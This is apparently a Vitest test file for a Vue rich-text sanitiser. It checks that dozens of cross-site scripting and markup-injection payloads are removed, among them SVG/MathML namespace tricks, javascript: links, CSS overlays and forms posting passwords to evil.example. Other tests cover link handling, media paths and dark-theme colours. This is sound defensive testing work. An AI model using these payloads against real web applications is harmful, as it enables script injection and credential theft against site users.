// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText, { richTextPurifier, sanitize, SYSTEM_LINKS } from './RichText.vue'
import { dark as darkTheme } from '@/app/theme'
import { MEDIA_BASE } from '@/shell/serverAddresses'

/**
 * Compared with tagName after upper-casing, because elements in the SVG and MathML namespaces keep
 * their own case: foreignObject would slip past the FOREIGNOBJECT entry otherwise. New entries
 * must be in capitals.
 */
const BANNED_TAGS = new Set(['SCRIPT', 'STYLE', 'IFRAME', 'FRAME', 'OBJECT', 'EMBED', 'FORM', 'INPUT', 'BUTTON', 'TEXTAREA', 'SELECT', 'META', 'LINK', 'BASE', 'SVG', 'MATH', 'FOREIGNOBJECT', 'TEMPLATE', 'NOSCRIPT'])
/**
 * Attributes with no script in them that can still reach the app: id and class pick up its styles,
 * name can shadow document properties, and the others load or submit something. Handlers are
 * matched by their "on" prefix in dangers(), so they are not listed here.
 */
const BANNED_ATTRIBUTES = new Set(['id', 'class', 'name', 'srcdoc', 'action', 'formaction', 'xlink:href', 'http-equiv'])
/**
 * The pattern is unanchored and reads the whole style text, so it also matches ordinary
 * declarations such as text-align: left or margin-top. A payload that goes through dangers() and
 * is meant to keep its styles has to avoid those words.
 */
const RISKY_STYLE = /position|url\s*\(|expression|behavior|z-index|inset|top|left|--|\\|!important|transform|display/i

/** Everything in sanitised HTML that could run, load, submit, cover the app or reach its styles. */
function dangers(html: string): string[] {
  // The content of a template element is inert: parsing into it runs no handler and loads no
  // picture, so the check itself cannot set off what it looks for.
  const box = document.createElement('template')
  box.innerHTML = html
  const found: string[] = []
  // The parsed nodes hang under box.content, not under the template element, so a query on box
  // itself would find nothing and every payload would pass.
  for (const el of box.content.querySelectorAll('*')) {
    const tag = el.tagName.toUpperCase()
    if (BANNED_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const { name, value } of Array.from(el.attributes)) {
      if (name.startsWith('on') || BANNED_ATTRIBUTES.has(name)) found.push(`${tag} ${name}`)
      // Browsers drop tabs and line breaks inside a URL scheme, so they are dropped here before
      // the scheme is matched. For jav&#x09;ascript: the parser first decodes the reference to a
      // tab, and this line then leaves javascript:.
      const link = value.replace(/[\s\p{Cc}]/gu, '')
      // A data:image/ address is let through on IMG alone. The same address in a link, or
      // data:text/html anywhere, is still reported.
      if ((name === 'href' || name === 'src') && /^(javascript|vbscript|data):/i.test(link) && !(tag === 'IMG' && /^data:image\//i.test(link))) {
        found.push(`${tag} ${name}=${value}`)
      }
      if (name === 'style' && RISKY_STYLE.test(value)) found.push(`${tag} style=${value}`)
    }
  }
  // Findings are returned as text rather than as a yes or no, so a failing toEqual([]) prints
  // which element and attribute survived.
  return found
}

describe('the sanitiser', () => {
  // Each row holds a name, the payload and the text that must remain. An empty last column means
  // that nothing readable may be left, as with script inside SVG; elsewhere the words around or
  // inside a removed element have to survive.
  it.each([
    ['a script', '<p>前<script>window.hit = 1</script>后</p>', '前后'],
    // What is left is text, shown as such.
    ['a script split across tags', '<scr<script>ipt>window.hit = 1</scr</script>ipt>', 'ipt>window.hit=1ipt>'],
    ['handlers on a picture', '<img src="/media/demo/avatar.svg" onerror="window.hit = 1" onload="window.hit = 2">', ''],
    ['a handler on text', '<p onclick="window.hit = 1" onmouseover="window.hit = 2">点我</p>', '点我'],
    ['a javascript: link', '<a href="javascript:window.hit = 1">看解析</a>', '看解析'],
    ['a javascript: link in disguise', '<a href=" JaVaScRiPt:window.hit=1">一</a><a href="jav&#x09;ascript:window.hit=1">二</a><a href="&#106;avascript:window.hit=1">三</a>', '一二三'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuaGl0PTE8L3NjcmlwdD4=">下载</a>', '下载'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">旧</a>', '旧'],
    ['a script inside SVG', '<svg><script>window.hit = 1</script><circle r="4"/></svg>', ''],
    ['an SVG that loads', '<svg onload="window.hit = 1"><a xlink:href="javascript:window.hit = 2"><text>图</text></a></svg>', ''],
    ['a picture smuggled through foreignObject', '<svg><foreignObject><img src="x" onerror="window.hit = 1"></foreignObject></svg>', ''],
    ['MathML namespace confusion', '<math><mtext><table><mglyph><style><img src="x" onerror="window.hit = 1"></style></mglyph></table></mtext></math>', ''],
    ['a MathML link', '<math href="javascript:window.hit = 1"><mi>x</mi></math>', ''],
    ['a page drawn over the app', '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">请重新登录：<a href="https://evil.example/login">登录</a></div>', '请重新登录：登录'],
    ['a block moved over the bar', '<p style="position:absolute;top:-200px;left:0;transform:scale(9)">公告</p>', '公告'],
    ['a background from elsewhere', '<p style="background-image:url(https://evil.example/track.png);color:red">红</p>', '红'],
    ['a URL hidden in a shorthand', '<p style="background:#fff url(&quot;javascript:window.hit=1&quot;)">白</p>', '白'],
    ['an old expression', '<p style="width:expression(window.hit=1);color:blue">蓝</p>', '蓝'],
    ['a behaviour file and a custom property', '<span style="behavior:url(x.htc);--x:url(a.png);color:green">绿</span>', '绿'],
    ['an escaped property', '<span style="posi\\74 ion:fixed;color:red">转义</span>', '转义'],
    ['an important display rule', '<span style="display:none !important">隐</span>', '隐'],
    ['the launch screen id', '<img src="/media/demo/avatar.svg" id="launch">', ''],
    ['the app mount id', '<div id="app">挂载点</div>', '挂载点'],
    ['the toolkit overlay class', '<div class="van-overlay van-popup">遮罩</div>', '遮罩'],
    ['a screen frame class', '<section class="frame">屏</section>', '屏'],
    ['names that clobber the document', '<a name="getElementById">甲</a><img name="cookie" src="/x.png">', '甲'],
    ['a form that posts a password away', '<form action="https://evil.example/steal"><input name="password" type="password"><button formaction="https://evil.example">登录</button></form>', '登录'],
    ['a frame', '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>window.hit=1</script>"></iframe>', ''],
    ['objects and embeds', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">文章', '文章'],
    ['a base and a style sheet', '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style>正文', '正文'],
  ])('removes %s', (_case, payload, text) => {
    // The two checks need each other: an empty result would satisfy dangers(), and unchanged
    // markup could satisfy the text comparison.
    const clean = sanitize(payload)
    expect(dangers(clean)).toEqual([])
    const box = document.createElement('div')
    box.innerHTML = clean
    // All whitespace is taken out before comparing, so the expected column is written without
    // spaces: "window.hit = 1" in the split script row appears there as "window.hit=1".
    expect(box.textContent?.replace(/\s+/g, '')).toBe(text)
  })

  // Expected styles are in the form the sanitiser writes, not the one it is given:
  // "font-size:18px;font-style:italic" comes back with a space after each colon, "; " between
  // declarations and no semicolon at the end.
  it.each([
    ['text colours, weight and alignment', '<p style="color:#f22d2d; font-weight:bold; text-align:center; background-color: rgb(251, 237, 237)">红字</p>', 'p', { style: 'color: #f22d2d; font-weight: bold; text-align: center; background-color: rgb(251, 237, 237)' }],
    ['the size and style of letters', '<span style="font-size:18px;font-style:italic;text-decoration:underline">斜</span>', 'span', { style: 'font-size: 18px; font-style: italic; text-decoration: underline' }],
    ['the size of a picture', '<img src="/media/demo/triangle-30-60.svg" alt="三角形" style="width:120px;height:80px">', 'img', { src: '/media/demo/triangle-30-60.svg', alt: '三角形', style: 'width: 120px; height: 80px' }],
    ['a picture given inline', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', { src: 'data:image/png;base64,iVBORw0KGgo=' }],
    ['a web link, opening apart', '<a href="https://corvenda.example/news/1">原文</a>', 'a', { href: 'https://corvenda.example/news/1', target: '_blank', rel: 'noopener noreferrer' }],
    ['a phone link', '<a href="tel:4000000000">电话</a>', 'a', { href: 'tel:4000000000' }],
    ['a table cell spanning columns', '<table><tbody><tr><td colspan="2" align="center">合</td></tr></tbody></table>', 'td', { colspan: '2', align: 'center' }],
  ])('keeps %s', (_case, payload, selector, attributes) => {
    const box = document.createElement('div')
    box.innerHTML = sanitize(payload)
    const el = box.querySelector(selector)
    expect(el).not.toBeNull()
    // Only the listed attributes are compared, so an extra one would go unnoticed here. In the web
    // link row target and rel are absent from the payload, which means the sanitiser has to add
    // them itself.
    for (const [name, value] of Object.entries(attributes)) expect(el?.getAttribute(name)).toBe(value)
  })

  // Style is filtered one declaration at a time: the width goes, while the colour beside it stays.
  // The picture row above keeps its width of 120px, so the rule depends on the element.
  it('drops a width given to text, which only pictures may have', () => {
    expect(sanitize('<span style="width:2000px;color:red">宽</span>')).toBe('<span style="color: red">宽</span>')
  })

  // Results are compared character by character. Plain text keeps a bare > and its quotes, which
  // reading innerHTML back from an element would turn into &gt; for the first, while a lone < has
  // to come out as &lt;.
  it.each([
    ['plain text, shown as it is', '-(-9) 的值是（ ） > 0 "是"', '-(-9) 的值是（ ） > 0 "是"'],
    ['a less-than sign in text', 'a < b', 'a &lt; b'],
    ['a character reference', 'A&nbsp;&amp;&lt;img src=x onerror=alert(1)&gt;', 'A&nbsp;&amp;&lt;img src=x onerror=alert(1)&gt;'],
    ['markup after text', '选 <img src=x onerror=alert(1)>', '选 <img src="x">'],
    ['one bare paragraph, shown as it is', '<p>-(-9) 的值是（ ） > 0</p>', '<p>-(-9) 的值是（ ） > 0</p>'],
    ['a paragraph with markup inside', '<p>选<img src=x onerror=alert(1)></p>', '<p>选<img src="x"></p>'],
    ['a paragraph with attributes', '<p onclick="alert(1)" style="color:red">红</p>', '<p style="color: red">红</p>'],
    ['two paragraphs, the second with markup', '<p>甲</p><p onclick="alert(1)"><b>乙</b></p>', '<p>甲</p><p><b>乙</b></p>'],
  ])('reads the same text in %s, with the rules held', (_case, payload, expected) => {
    const clean = sanitize(payload)
    expect(clean).toBe(expected)
    expect(dangers(clean)).toEqual([])
    const shown = document.createElement('div')
    shown.innerHTML = clean
    const text = document.createElement('template')
    // Builds the text a reader should see without using the sanitiser: tags are cut by pattern,
    // then the parser decodes the references that are left. "a < b" survives because no > follows;
    // a payload with a bare < and a later > in its text would be cut wrongly.
    text.innerHTML = payload.replace(/<[^>]*>/g, '')
    expect(shown.textContent).toBe(text.content.textContent)
  })
})

describe('the rich-text block', () => {
  it('adds no sanitiser hooks however many blocks are shown', () => {
    // Hooks on a shared purifier pile up and all run on each call, so one added per mount would
    // make every later block slower. The spy is set after the module has loaded, so hooks added at
    // load time are not counted.
    const addHook = vi.spyOn(richTextPurifier, 'addHook')
    for (let i = 0; i < 30; i++) mount(RichText, { props: { html: `<p>第${i}段</p>` } }).unmount()
    expect(addHook).not.toHaveBeenCalled()
  })

  it('opens a link through the system and keeps the app where it is', async () => {
    // The provided object stands in for the system's link opener, so the test sees the address
    // without leaving the page.
    const openUrl = vi.fn(() => Promise.resolve(true))
    const wrapper = mount(RichText, {
      props: { html: '<p>详见<a href="https://corvenda.example/notice?id=3"><strong>公告</strong></a></p>' },
      global: { provide: { [SYSTEM_LINKS as symbol]: { openUrl } } },
    })
    // Both flags matter. Without bubbles the click on the inner strong would not reach a listener
    // further up, and without cancelable defaultPrevented would stay false even after
    // preventDefault().
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    // The target is the strong inside the link, not the link itself, so the handler has to find
    // the enclosing anchor. Dispatching is synchronous, which is why the expectations follow
    // without a wait.
    wrapper.find('strong').element.dispatchEvent(event)
    expect(openUrl).toHaveBeenCalledWith('https://corvenda.example/notice?id=3')
    expect(event.defaultPrevented).toBe(true)
  })
})

describe('pictures the server names by its own path', () => {
  // Four kinds of source in one block: a path from the root, a path without a leading slash in a
  // tag written in capitals, a full address and inline data. Only the first two depend on a base.
  const html = '<p>如图<img src="/upload/a.png"><IMG SRC="upload/b.png"><img src="https://cdn.example/c.png"><img src="data:image/png;base64,AAAA"></p>'
  // Reads the sources from serialised HTML, where attribute names are lower case and values stand
  // in double quotes; that is how the tag written as IMG SRC is found as well.
  const sources = (shown: string) => [...shown.matchAll(/src="([^"]*)"/g)].map((m) => m[1])

  it('are drawn from the server in a shell, each other picture as it is', () => {
    // The base has no slash at its end, and "upload/b.png" has none at its start, so the join has
    // to supply one.
    const wrapper = mount(RichText, { props: { html }, global: { provide: { [MEDIA_BASE as symbol]: 'https://api.corvenda.example' } } })
    expect(wrapper.findAll('img').map((img) => img.attributes('src'))).toEqual([
      'https://api.corvenda.example/upload/a.png',
      'https://api.corvenda.example/upload/b.png',
      'https://cdn.example/c.png',
      'data:image/png;base64,AAAA',
    ])
  })

  it('stay as the server wrote them on its own page', () => {
    // No MEDIA_BASE is provided here, and the block then has to leave the paths alone.
    expect(sources(mount(RichText, { props: { html } }).html())).toEqual(['/upload/a.png', 'upload/b.png', 'https://cdn.example/c.png', 'data:image/png;base64,AAAA'])
    // and a sanitising with a base leaves none behind for the next
    sanitize(html, false, 'https://api.corvenda.example')
    expect(sources(sanitize(html))).toEqual(['/upload/a.png', 'upload/b.png', 'https://cdn.example/c.png', 'data:image/png;base64,AAAA'])
  })
})

describe('server colours on a dark page', () => {
  it('text colours that would not read there are made to, a light background turns dark, the light page keeps them as written', () => {
    const html = '<p style="color: #333333">深色文字</p><span style="background-color: #ffff99; color: #e6e6e6">高亮</span>'
    // The sample is already written in the sanitiser's own style format, so the light result can
    // be compared with the input as a whole.
    expect(sanitize(html)).toBe(html)
    const dark = sanitize(html, true)
    expect(dark).not.toContain('#333333')
    // plain dark grey reads as the page's own text; a colour that reads stays
    expect(dark).toContain(`<p style="color: ${darkTheme.text}">`)
    // This colour is kept although the background behind it changes: light grey already reads on a
    // dark page.
    expect(dark).toContain('color: #e6e6e6')
    // Only the absence of the written background is checked, so the replacement shade can change
    // without breaking this test.
    expect(dark).not.toContain('#ffff99')
    // what came out of a dark call does not leak into the next light one
    expect(sanitize(html)).toBe(html)
  })
})
